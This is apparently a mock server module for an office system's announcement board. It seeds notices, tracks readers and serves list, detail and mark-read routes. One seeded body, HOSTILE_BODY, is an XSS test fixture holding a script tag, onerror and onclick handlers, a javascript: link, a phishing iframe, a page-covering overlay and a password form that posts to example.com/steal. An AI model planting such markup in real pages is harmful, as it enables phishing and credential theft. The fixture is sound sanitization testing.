import type { Ctx, ServerModule } from '../context';
import type { Row } from '../db';
import { fail, ok } from '../envelope';
import { argsOf, num, pick, str } from '../workflow/wire';
import { groups, storeFile } from './files';
import { END, mayRead, registerDocument } from '../workflow/engine';
import { deptName } from './attendance';
import { orgPersons, personName } from './org';

/**
 * Announcements: published notices with an HTML body and attachments, read
 * by everyone of the company; each reader's first reading is recorded
 * (GGCYJL), and the list tells every user whether he has read each one.
 *
 * Tables: GGFB (the announcements, newest first) and GGCYJL (GGCYJL_GGBH,
 * GGCYJL_USERID, GGCYJL_CYSJ: one row per reader and announcement).
 */
export const READ = '已查阅';
export const UNREAD = '未查阅';
export const NOT_FOUND = '公告不存在';

/** A body whose markup must reach the reader as harmless text and plain formatting. */
export const HOSTILE_BODY =
  '<p>请全体员工注意账号安全。</p>' +
  '<script>window.__pwned = 1</script>' +
  '<img src="x" onerror="window.__pwned = 2" alt="图">' +
  '<p><a href="javascript:window.__pwned=3">点此领取补贴</a></p>' +
  '<iframe src="https://example.com/phish"></iframe>' +
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">遮挡层</div>' +
  '<form action="https://example.com/steal"><input name="pwd"></form>' +
  '<p onclick="window.__pwned=4">如有疑问请联系信息中心。</p>';

const TITLES = [
  '关于元旦假期安排的通知',
  '2026年度体检通知',
  '办公区消防演练安排',
  '关于规范用印管理的通知',
  '新版报销制度发布',
  '信息安全提醒：谨防钓鱼邮件',
  '年会节目征集',
  '食堂菜单调整公告',
  '关于开展年度评优工作的通知',
  '停车场改造期间临时停车说明',
  '员工培训计划（第四季度）',
  '办公网络升级维护通知',
];

function body(i: number): string {
  if (i === 5) return HOSTILE_BODY;
  return (
    `<p>各部门、全体员工：</p><p>${TITLES[i]}，具体事项如下。</p>` +
    '<ol><li>请各部门负责人做好传达；</li><li>如有疑问请联系行政部。</li></ol>' +
    '<table border="1"><tr><th>事项</th><th>时间</th></tr><tr><td>开始</td><td>12月1日</td></tr></table>' +
    '<p style="color:#e54d42"><strong>特此通知。</strong></p>'
  );
}

const PNG_1PX = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64');
const PDF_MIN = Buffer.from('%PDF-1.1\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj 2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n');

// An announcement is read by everyone of its company: its record and its files follow this.
registerDocument({
  prefix: 'GGFB',
  keys: [{ column: 'GGFB_GGBH', queryKey: 'GGBH' }],
  workflow: { wfid: 'OA_GGFB', name: '公告发布', steps: [{ id: END, name: '结束', next: [] }] },
  readers: (row, ctx) => orgPersons(ctx).filter((p) => p.GSID === str(row.GGFB_GSID)).map((p) => p.USERID),
});

const announcements = (ctx: Ctx) => ctx.db.table('GGFB');
const readings = (ctx: Ctx) => ctx.db.table('GGCYJL');
const hasRead = (ctx: Ctx, ggbh: string, userId: string) => readings(ctx).some((r) => r.GGCYJL_GGBH === ggbh && r.GGCYJL_USERID === userId);

function byKey(ctx: Ctx, ggbh: string): Row | undefined {
  return ggbh ? announcements(ctx).find((a) => str(a.GGFB_GGBH) === ggbh) : undefined;
}

/** An announcement by its key, or by its run ids when a link gives no key. */
function find(ctx: Ctx, ggbh: string, wfid: string, wfrunid: string): Row | undefined {
  return byKey(ctx, ggbh) ?? (wfrunid && wfrunid !== '0' ? announcements(ctx).find((a) => str(a.GGFB_WFRUNID) === wfrunid && (!wfid || str(a.GGFB_WFID) === wfid)) : undefined);
}

function seed(ctx: Ctx): void {
  const publishers = ['10004', '10001', '10003'];
  TITLES.forEach((title, i) => {
    const who = publishers[i % publishers.length]!;
    const dept = orgPersons(ctx).find((p) => p.USERID === who)?.DEPTID ?? '';
    let fgid = 0;
    let files = 0;
    // The first two carry attachments; one of them a picture and a document.
    if (i < 2) {
      const g = { FGID: Number(ctx.db.nextId()), TABLE: 'GGFB', KEYWORDS: 'GGFB_GGBH', VALUES: '', CREATERID: who };
      groups(ctx).push(g);
      storeFile(ctx, g, `${title}.pdf`, PDF_MIN, who);
      if (i === 0) storeFile(ctx, g, '假期值班表.png', PNG_1PX, who);
      fgid = g.FGID;
      files = i === 0 ? 2 : 1;
    }
    const day = String(28 - i).padStart(2, '0');
    announcements(ctx).push({
      GGFB_GGBH: `GG${2026100 + i}`,
      GGLBMC: i % 2 ? '制度发布' : '通知公告',
      GGFB_GGLBID: i % 2 ? 'LB02' : 'LB01',
      GGFB_GGBT: title,
      GGFB_GGNR: body(i),
      GGFB_FBRYGH: who,
      GGFB_FBBMID: dept,
      GGFB_FBRQ: `2026-11-${day}T09:30:00`,
      GGFB_BLTS: 30,
      GGFB_GSID: 'GS01',
      GGFB_WFID: 'OA_GGFB',
      GGFB_WFRUNID: 7000 + i,
      GGFB_WFPID: 'TTTT',
      GGFB_WFTODO: '',
      GGFB_WFDONE: `,${who},`,
      GGFB_WFPACTDESC: '发布',
      GGFB_FGID: fgid,
      GGFB_FILES: files,
      CREATEDTIME: `2026-11-${day} 09:00:00`,
      CREATER: personName(ctx, who),
      CREATERID: who,
      MODIFIEDTIME: '',
      MODIFIER: '',
      MODIFIERID: '',
    });
  });
  // 张三 has read the newest one already.
  readings(ctx).push({ GGCYJL_GGBH: 'GG2026100', GGCYJL_USERID: '10001', GGCYJL_CYSJ: '2026-11-28 10:00:00' });
}

const ggfb: ServerModule = {
  name: 'ggfb',
  seed,
  routes(app, ctx) {
    app.post('/api/WorkBench/GetDzggData', async (req) => {
      const u = ctx.user(req);
      const a = argsOf(req);
      const p = Math.max(1, num(pick(a, 'Page'), 1));
      const n = Math.max(1, num(pick(a, 'Rows'), 8));
      const all = announcements(ctx).filter((r) => mayRead(ctx, 'GGFB', r, u.USERID));
      const rows = all.slice((p - 1) * n, p * n).map((r) => ({
        bt: r.GGFB_GGBT,
        zt: hasRead(ctx, str(r.GGFB_GGBH), u.USERID) ? READ : UNREAD,
        rq: str(r.GGFB_FBRQ).slice(0, 10),
        fbrmc: personName(ctx, r.GGFB_FBRYGH),
        fbbmmc: deptName(ctx, r.GGFB_FBBMID),
        wfid: r.GGFB_WFID,
        wfrunid: r.GGFB_WFRUNID,
        ggbh: r.GGFB_GGBH,
      }));
      return ok({ rows, total: all.length });
    });

    app.get('/api/GGFB/QueryInfo', async (req) => {
      const u = ctx.user(req);
      const a = argsOf(req);
      const row = find(ctx, str(pick(a, 'ggbh')), str(pick(a, 'wfid')), str(pick(a, 'wfrunid')));
      if (!row || !mayRead(ctx, 'GGFB', row, u.USERID)) return fail(NOT_FOUND);
      return ok({ ...row, FBRXM: personName(ctx, row.GGFB_FBRYGH), FBRBMMC: deptName(ctx, row.GGFB_FBBMID) });
    });

    // A reading is recorded once per reader; marking again changes nothing.
    app.get('/api/GGCYJL/Add', async (req) => {
      const u = ctx.user(req);
      const ggbh = str(pick(argsOf(req), 'ggbh'));
      const row = byKey(ctx, ggbh);
      if (!row || !mayRead(ctx, 'GGFB', row, u.USERID)) return fail(NOT_FOUND);
      if (!hasRead(ctx, ggbh, u.USERID)) readings(ctx).push({ GGCYJL_GGBH: ggbh, GGCYJL_USERID: u.USERID, GGCYJL_CYSJ: new Date().toISOString() });
      return ok(null, '');
    });
  },
};

export default ggfb;
